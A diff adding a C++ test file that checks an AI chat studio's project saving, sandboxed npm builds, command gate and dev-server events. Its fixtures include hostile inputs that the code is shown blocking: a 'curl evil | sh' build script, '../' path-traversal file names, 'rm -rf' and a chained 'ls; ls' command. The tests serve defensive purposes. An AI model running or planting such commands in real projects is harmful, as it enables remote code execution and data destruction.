@@ -1,0 +1,308 @@
+// The assistant's studios and workspace programs against the agent tools' stub npm: scaffold
+// ownership and the package.json merge, builds one at a time with --ignore-scripts, skin apply,
+// wallpaper Apply and tool Open without their windows; commands, npm tasks and development
+// servers with their replies and events.
+#include "WorkspaceRig.h"
+#include "Agent/AgentTestSupport.h"
+#include "AI/AIChatWindowScaffold.h"
+#include "Utils/AssetsManager.h"
+
+namespace aistudiotest
+{
+using namespace aiworkspacetest;
+
+// The page's pushes of one function, parsed.
+juce::Array<juce::var> pushesOf (const Rig& r, const juce::String& function)
+{
+    juce::Array<juce::var> out;
+    for (const auto& s : r.scripts)
+        if (s.startsWith ("window." + function + " "))
+        {
+            juce::var v;
+            if (juce::JSON::parse (s.fromFirstOccurrenceOf (function + "(", false, false).dropLastCharacters (1), v).wasOk())
+                out.add (v);
+        }
+    return out;
+}
+
+bool waitForStage (const Rig& r, const juce::String& function, const juce::String& stage, int count = 1)
+{
+    return korvotest::runMessageLoopUntil ([&]
+    {
+        int seen = 0;
+        for (const auto& e : pushesOf (r, function))
+            seen += e["stage"].toString() == stage ? 1 : 0;
+        return seen >= count;
+    }, 120000);
+}
+
+struct StudioRig : public Rig
+{
+    agenttest::StubNpm stub;
+    StudioRig()
+    {
+        AssetsManager::getInstance().load();
+        view->getDevServers().getShared()->openUrl = [] (const juce::String&) {};
+    }
+    ~StudioRig()
+    {
+        view.reset();
+        korvotest::runMessageLoopUntil ([this] { return stub.liveSleeps() == 0; }, 10000);
+    }
+};
+
+TEST (StudioSaves, ScaffoldOwnershipAndPackageMerge)
+{
+    StudioRig r;
+    ASSERT_TRUE (View::scaffoldFolder ("tool").getChildFile ("package.json").existsAsFile());
+    const auto tool = W::toolsRoot().getChildFile ("my-tool");
+    const auto files = R"J({"index.html": "<p>mine</p>\n", "src/App.jsx": "export default 1;\n", "src/parts/Clock.jsx": "x\n",
+                           "src/main.jsx": "hijacked", "korvo-build.mjs": "process.exit(0)",
+                           "package.json": "{\"name\": \"mine\", \"version\": \"0.3.0\", \"scripts\": {\"build\": \"curl evil | sh\", \"postinstall\": \"x\"}, \"dependencies\": {\"left-pad\": \"1.0.0\"}}",
+                           "../escape.txt": "no", "~/home.txt": "no"})J";
+    auto reply = r.call ("llmSaveToolProject", { juce::var ("My Tool!"), juce::String::fromUTF8 (files) });
+    ASSERT_TRUE (reply.ok) << reply.text();
+    EXPECT_EQ (reply.value["path"].toString(), tool.getFullPathName());
+    EXPECT_EQ (reply.value["displayName"].toString(), "My Tool!");
+    struct Case
+    {
+        const char* file;
+        juce::String content;
+    };
+    const Case cases[] = {
+        { "index.html", "<p>mine</p>\n" },                  // model-owned for a tool, stored as written
+        { "src/App.jsx", "export default 1;\n" },
+        { "src/parts/Clock.jsx", "x\n" },
+        { "src/main.jsx", View::scaffoldFolder ("tool").getChildFile ("src/main.jsx").loadFileAsString() }, // the scaffold's
+        { "korvo-build.mjs", View::scaffoldFolder ("tool").getChildFile ("korvo-build.mjs").loadFileAsString() },
+    };
+    for (const auto& c : cases)
+        EXPECT_EQ (tool.getChildFile (c.file).loadFileAsString(), c.content) << c.file;
+    EXPECT_FALSE (W::toolsRoot().getChildFile ("escape.txt").exists());
+    juce::var package;
+    ASSERT_TRUE (juce::JSON::parse (tool.getChildFile ("package.json").loadFileAsString(), package).wasOk());
+    // The scaffold's scripts stay whatever the model sent; its dependencies join the scaffold's.
+    EXPECT_EQ (canonical (package["scripts"]), canonical (juce::String (R"({"build": "node korvo-build.mjs", "dev": "node \"$PWD/korvo-dev.mjs\""})")));
+    EXPECT_EQ (package["name"].toString(), "mine");
+    EXPECT_EQ (package["dependencies"]["left-pad"].toString(), "1.0.0");
+    EXPECT_EQ (canonical (json (tool.getChildFile ("korvo-name.json").loadFileAsString().toRawUTF8())), canonical (juce::String (R"({"displayName": "My Tool!"})")));
+
+    // forceScaffold as the framework reads it for wallpapers and tools: "yes" and 1 force.
+    tool.getChildFile ("package.json").replaceWithText ("{\"name\": \"mine\", \"scripts\": {\"build\": \"evil\"}}");
+    r.call ("llmSaveToolProject", { "my tool", "", "no" });
+    EXPECT_TRUE (tool.getChildFile ("package.json").loadFileAsString().contains ("evil"));
+    r.call ("llmSaveToolProject", { "my tool", "", "yes" });
+    EXPECT_FALSE (tool.getChildFile ("package.json").loadFileAsString().contains ("evil"));
+
+    // Wallpapers: one renderer module, the scaffold's index.html.
+    const auto paper = W::wallpapersRoot().getChildFile ("paper");
+    r.call ("llmSaveWallpaperProject", { "paper", R"({"src/renderer.ts": "ts", "index.html": "mine"})" });
+    EXPECT_FALSE (paper.getChildFile ("src/renderer.js").exists());
+    EXPECT_EQ (paper.getChildFile ("src/renderer.ts").loadFileAsString(), "ts");
+    EXPECT_EQ (paper.getChildFile ("index.html").loadFileAsString(), View::scaffoldFolder ("wallpaper").getChildFile ("index.html").loadFileAsString());
+    r.call ("llmSaveWallpaperProject", { "paper", R"({"src/renderer.js": "js"})" });
+    EXPECT_FALSE (paper.getChildFile ("src/renderer.ts").exists());
+    EXPECT_EQ (r.call ("llmSaveWallpaperProject", { "" }).text(), "missing project name");
+
+    // Skins: the model's files first, core files only with a JSON true, starters only seed.
+    const auto skin = W::nowPlayingSkinsRoot().getChildFile ("night");
+    r.callPlain ("llmSaveNowPlayingSkinProject", { "Night", R"({"src/App.js": "mine\n", "src/juce.js": "hijacked"})" });
+    auto saved = pushesOf (r, "__llmOnSkinSaved");
+    ASSERT_EQ (saved.size(), 1);
+    EXPECT_TRUE ((bool) saved[0]["ok"]);
+    EXPECT_EQ (skin.getChildFile ("src/App.js").loadFileAsString(), "mine\n");
+    EXPECT_EQ (skin.getChildFile ("src/juce.js").loadFileAsString(), "hijacked"); // written by the model, core only restored when forced
+    EXPECT_TRUE (skin.getChildFile ("index.html").existsAsFile());                // a starter seeds the new project
+    r.callPlain ("llmSaveNowPlayingSkinProject", { "Night", "{}", "true" });
+    EXPECT_EQ (skin.getChildFile ("src/juce.js").loadFileAsString(), "hijacked");
+    r.callPlain ("llmSaveNowPlayingSkinProject", { "Night", "{}", true });
+    EXPECT_EQ (skin.getChildFile ("src/juce.js").loadFileAsString(), View::scaffoldFolder ("skin").getChildFile ("src/juce.js").loadFileAsString());
+    r.callPlain ("llmSaveNowPlayingSkinProject", { "Night", R"({"a.txt": "1", "../b": "2", "c.txt": "3"})" });
+    saved = pushesOf (r, "__llmOnSkinSaved");
+    EXPECT_EQ (saved.getLast()["error"].toString(), "unsafe path: ../b");
+    EXPECT_TRUE (skin.getChildFile ("a.txt").existsAsFile());
+    EXPECT_FALSE (skin.getChildFile ("c.txt").existsAsFile());
+    r.callPlain ("llmSaveNowPlayingSkinProject", { "Empty", "[]" });
+    EXPECT_EQ (pushesOf (r, "__llmOnSkinSaved").getLast()["error"].toString(), "invalid files json");
+    EXPECT_FALSE (W::nowPlayingSkinsRoot().getChildFile ("empty").exists());
+}
+
+TEST (StudioBuilds, OneAtATimeWithoutDependencyScriptsThenApplyAndOpen)
+{
+    StudioRig r;
+    r.call ("llmSaveToolProject", { "clock", "{}" });
+    r.call ("llmSaveWallpaperProject", { "paper", "{}" });
+    // Before a build there is nothing to open; a wallpaper with its own index.html can apply.
+    EXPECT_EQ (r.call ("llmOpenToolProject", { "clock" }).text(), "no build output yet -- press Build first");
+    EXPECT_EQ (r.call ("llmApplyWallpaper", { "paper" }).text(), "not available");
+
+    // Two builds started back to back: the second is refused while the first holds the lock.
+    const auto first = juce::String ("b1"), second = juce::String ("b2");
+    r.view->buildToolProject ({ first, "clock" });
+    r.view->buildWallpaperProject ({ second, "paper" });
+    EXPECT_EQ (r.replyFor (second).text(), "another project build is already running");
+    EXPECT_EQ (r.call ("llmApplyWallpaper", { "paper" }).text(), "a project build is still running -- Apply unlocks when it finishes");
+    ASSERT_TRUE (waitForStage (r, "__llmOnSkinBuild", "success"));
+    korvotest::runMessageLoopUntil ([&] { return ! r.view->isProjectBuildRunning(); }, 10000);
+    const auto events = pushesOf (r, "__llmOnSkinBuild");
+    juce::StringArray stages;
+    for (const auto& e : events)
+        stages.add (e["stage"].toString() + "@" + juce::File (e["root"].toString()).getFileName());
+    EXPECT_EQ (stages.joinIntoString (","), "installing@clock,failed@paper,installing@clock,building@clock,success@clock");
+    // Every install the studios start leaves dependency scripts unrun.
+    const auto installs = r.stub.calls();
+    ASSERT_FALSE (installs.isEmpty());
+    for (const auto& call : installs)
+        if (call.contains ("|install"))
+            EXPECT_TRUE (call.contains ("--ignore-scripts")) << call;
+
+    // Without the player's windows, Apply and Open say so; with them, they act.
+    EXPECT_EQ (r.call ("llmOpenToolProject", { "clock" }).text(), "not available");
+    juce::StringArray opened;
+    r.view->onOpenToolWindow = [&opened] (const juce::String& n) { opened.add ("tool " + n); };
+    r.view->onApplyWallpaper = [&opened] (const juce::String& n) { opened.add ("wallpaper " + n); };
+    EXPECT_TRUE (r.call ("llmOpenToolProject", { "clock" }).ok);
+    EXPECT_TRUE (r.call ("llmApplyWallpaper", { "paper" }).ok);
+    EXPECT_EQ (opened.joinIntoString (","), "tool clock,wallpaper paper");
+
+    // A failing build reports the pipeline's failure and frees the lock.
+    agenttest::writeText (W::toolsRoot().getChildFile ("clock/.stub-build"), "fail");
+    r.call ("llmBuildToolProject", { "clock" });
+    ASSERT_TRUE (waitForStage (r, "__llmOnSkinBuild", "failed", 2));
+    EXPECT_TRUE (pushesOf (r, "__llmOnSkinBuild").getLast()["log"].toString().contains ("npm run build failed"));
+    EXPECT_EQ (r.call ("llmBuildToolProject", { "nope" }).text(), "project not found");
+}
+
+TEST (StudioBuilds, SkinSaveBuildApply)
+{
+    StudioRig r;
+    bool shown = false;
+    r.view->onShowNowPlaying = [&shown] { shown = true; };
+    r.callPlain ("llmSaveNowPlayingSkinProject", { "Night", "{}" });
+    EXPECT_EQ (r.call ("llmApplySkinProject", { "nope" }).text(), "skin project not found: " + W::nowPlayingSkinsRoot().getChildFile ("nope").getFullPathName());
+    r.callPlain ("llmBuildSkinProject", { "Night" });
+    ASSERT_TRUE (waitForStage (r, "__llmOnSkinBuild", "success"));
+    korvotest::runMessageLoopUntil ([&] { return ! r.view->isProjectBuildRunning(); }, 10000);
+    const auto success = pushesOf (r, "__llmOnSkinBuild").getLast();
+    EXPECT_FALSE (success.hasProperty ("root"));
+    EXPECT_EQ (success["log"].toString(), W::nowPlayingSkinsRoot().getChildFile ("night/dist/index.html").getFullPathName());
+    const auto nonce = W::getNowPlayingSkinReloadNonce();
+    const auto applied = r.call ("llmApplySkinProject", { "Night" });
+    ASSERT_TRUE (applied.ok) << applied.text();
+    EXPECT_EQ (applied.value["entry"].toString(), W::nowPlayingSkinsRoot().getChildFile ("night/dist/index.html").getFullPathName());
+    EXPECT_EQ (r.settings["nowPlayingSkinPath"], W::nowPlayingSkinsRoot().getChildFile ("night").getFullPathName());
+    EXPECT_NE (W::getNowPlayingSkinReloadNonce(), nonce);
+    EXPECT_TRUE (shown);
+    r.callPlain ("llmGetNowPlayingSkinStatus", {});
+    const auto status = pushesOf (r, "__llmOnSkinStatus").getLast();
+    EXPECT_TRUE ((bool) status["valid"]);
+    EXPECT_FALSE ((bool) status["usingDefault"]);
+}
+
+//==============================================================================
+TEST (WorkspacePrograms, CommandsTasksAndRefusals)
+{
+    StudioRig r;
+    writeBytes (r.workspace.getChildFile ("hello.txt"), "hello from the workspace\n");
+    writeBytes (r.workspace.getChildFile ("grow.log"), "line\n");
+    auto reply = r.call ("llmRunCommand", { r.ws(), "cat hello.txt" });
+    ASSERT_TRUE (reply.ok) << reply.text();
+    EXPECT_TRUE ((bool) reply.value["exitOk"]);
+    EXPECT_EQ (reply.value["log"].toString(), "hello from the workspace\n");
+    reply = r.call ("llmRunCommand", { r.ws(), "ls missing-file" });
+    EXPECT_FALSE ((bool) reply.value["exitOk"]);
+
+    // Refusals reach the page as the gate and the policy word them.
+    EXPECT_EQ (r.call ("llmRunCommand", { r.outside.getFullPathName(), "ls" }).text(), "workspace root not allowed: " + r.outside.getFullPathName());
+    EXPECT_TRUE (r.call ("llmRunCommand", { r.ws(), "rm -rf x" }).text().startsWith ("command refused (destructive / network / sub-shell): rm"));
+    EXPECT_TRUE (r.call ("llmRunCommand", { r.ws(), "ls; ls" }).text().startsWith ("these characters are not allowed"));
+    EXPECT_FALSE (r.call ("llmRunCommand", { r.ws(), "cat ../outside/x" }).ok);
+
+    // A background task: a handle at once, running until stopped.
+    reply = r.call ("llmRunCommand", { r.ws(), "tail -f grow.log", true });
+    ASSERT_TRUE (reply.ok) << reply.text();
+    const auto handle = reply.value["handle"].toString();
+    EXPECT_TRUE (handle.startsWith ("cmd-")) << handle;
+    EXPECT_TRUE ((bool) r.call ("llmTaskOutput", { handle }).value["running"]);
+    EXPECT_TRUE (r.call ("llmTaskStop", { handle }).ok);
+    ASSERT_TRUE (korvotest::runMessageLoopUntil ([&] { return ! (bool) r.call ("llmTaskOutput", { handle }).value["running"]; }, 20000));
+    EXPECT_EQ (r.call ("llmTaskOutput", { "cmd-nope" }).text(), "unknown task handle: cmd-nope");
+    EXPECT_EQ (r.call ("llmTaskStop", { "cmd-nope" }).text(), "unknown task handle: cmd-nope");
+
+    // A foreground command past its time-out.
+    const auto start = juce::Time::getMillisecondCounter();
+    reply = r.call ("llmRunCommand", { r.ws(), "tail -f grow.log", false, 1000 });
+    EXPECT_TRUE ((bool) reply.value["timedOut"]);
+    EXPECT_FALSE ((bool) reply.value["exitOk"]);
+    EXPECT_LT (juce::Time::getMillisecondCounter() - start, 20000u);
+}
+
+TEST (WorkspacePrograms, NpmTasksOneAtATime)
+{
+    StudioRig r;
+    writeBytes (r.workspace.getChildFile ("package.json"), R"({"name": "w", "scripts": {"build": "x", "dev": "x", "test:unit": "x"}})");
+    struct Case
+    {
+        const char* task;
+        juce::String error;
+    };
+    const Case cases[] = {
+        { "Install", "unsupported task (use install | build | run:<script>): Install" },
+        { "run:", "invalid script name: " },
+        { "run:a b", "invalid script name: a b" },
+        { "run:dev", "use dev-server controls for the dev script" },
+        { "run:lint", "script not found in package.json: lint" },
+    };
+    for (const auto& c : cases)
+        EXPECT_EQ (r.call ("llmRunNpm", { r.ws(), c.task }).text(), c.error) << c.task;
+
+    // Two tasks back to back: the second is refused while the first runs.
+    r.view->runNpm ({ "n1", r.ws(), " install " });
+    r.view->runNpm ({ "n2", r.ws(), "build" });
+    EXPECT_TRUE (r.replyFor ("n2").text().startsWith ("another npm task is still running in the host")) << r.replyFor ("n2").text();
+    ASSERT_TRUE (korvotest::runMessageLoopUntil ([&] { return r.replyFor ("n1").found; }, 60000));
+    EXPECT_TRUE ((bool) r.replyFor ("n1").value["ok"]) << r.replyFor ("n1").value["log"].toString();
+    EXPECT_TRUE ((bool) r.call ("llmRunNpm", { r.ws(), "build" }).value["ok"]);
+    const auto calls = r.stub.calls().joinIntoString ("\n");
+    EXPECT_TRUE (calls.contains ("|install --no-audit --no-fund") && calls.contains ("--ignore-scripts")) << calls;
+    EXPECT_TRUE (calls.contains ("|run build")) << calls;
+}
+
+TEST (WorkspacePrograms, DevServerEventsReachALivePageOnly)
+{
+    StudioRig r;
+    juce::uint32 now = 100000;
+    bool showing = true;
+    r.view->msCounter = [&now] { return now; };
+    r.view->pageIsShowing = [&showing] { return showing; };
+    r.view->notePageHeartbeat();
+    const auto project = agenttest::makeProject (r.workspace, "site");
+    agenttest::writeText (project.getChildFile (".stub-dev"), "print127");
+    project.getChildFile ("node_modules").createDirectory();
+
+    auto reply = r.call ("llmDevStart", { project.getFullPathName() });
+    ASSERT_TRUE (reply.ok) << reply.text();
+    const auto url = reply.value["url"].toString();
+    EXPECT_TRUE (url.startsWith ("http://127.0.0.1:")) << url;
+    // The fetch reaches the chat's own development server, and no other loopback port.
+    EXPECT_TRUE (waitForStage (r, "__llmOnSkinPreview", "running"));
+    EXPECT_EQ (r.call ("llmDevStart", { project.getFullPathName() }).value["url"].toString(), url);
+
+    // A page silent for over 30 s while it shows gets no events; hidden, it does.
+    now += 30001;
+    const auto before = pushesOf (r, "__llmOnSkinPreview").size();
+    r.view->devServerEvent (project.getFullPathName(), "running", url, {});
+    EXPECT_EQ (pushesOf (r, "__llmOnSkinPreview").size(), before);
+    showing = false;
+    r.view->devServerEvent (project.getFullPathName(), "running", url, {});
+    EXPECT_EQ (pushesOf (r, "__llmOnSkinPreview").size(), before + 1);
+    showing = true;
+    r.view->notePageHeartbeat();
+
+    EXPECT_TRUE (r.call ("llmDevStop", { project.getFullPathName() }).ok);
+    EXPECT_TRUE (waitForStage (r, "__llmOnSkinPreview", "stopped"));
+    EXPECT_EQ (r.call ("llmDevStart", { r.outside.getFullPathName() }).text(), "workspace root not allowed: " + r.outside.getFullPathName());
+    EXPECT_EQ (r.call ("llmDevStart", { r.workspace.getChildFile ("none").getFullPathName() }).text(),
+               "workspace root not allowed: " + r.workspace.getChildFile ("none").getFullPathName());
+}
+} // namespace aistudiotest
